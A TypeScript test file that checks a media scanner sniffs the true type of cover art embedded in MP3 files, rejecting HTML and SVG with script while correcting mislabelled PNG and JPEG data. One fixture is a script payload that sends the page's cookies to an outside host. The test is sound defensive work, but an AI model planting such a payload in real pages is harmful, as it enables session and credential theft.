import { beforeAll, describe, expect, it } from 'vitest'
import { probeFile } from './probe-file'
import { scanFixture } from '../../../../test-support/scan-fixtures'
import { requireTools, withMutagenPicture } from '../../../../test-support/media-tools'
import { asFile } from '../../../../test-support/media-fixtures'

const text = (s: string) => new TextEncoder().encode(s)
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d, 0x49, 0x48, 0x44, 0x52])
const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46, 0])
const HTML = text('<html><script>fetch("https://example.org/?" + document.cookie)</script></html>')

describe('the cover picture of a scanned file', () => {
  beforeAll(() => requireTools('python3-mutagen'))
  it.each<[string, string, Uint8Array, string | null]>([
    ['HTML that says it is HTML', 'text/html', HTML, null],
    ['HTML that says it is a JPEG', 'image/jpeg', HTML, null],
    ['an SVG, which can hold script', 'image/svg+xml', text('<svg xmlns="http://www.w3.org/2000/svg"><script>1</script></svg>'), null],
    ['a PNG that says it is HTML', 'text/html', PNG, 'image/png'],
    ['a JPEG that says it is a PNG', 'image/png', JPEG, 'image/jpeg'],
  ])('%s: stored as %s', async (_, claimed, data, type) => {
    const mp3 = withMutagenPicture(scanFixture('plain.mp3'), claimed, data)
    const probed = await probeFile({ file: asFile(mp3) as File, relPath: 'a.mp3' }, { mediaDuration: async () => 0 })
    expect(probed.art?.blob.type ?? null).toBe(type)
  })
})
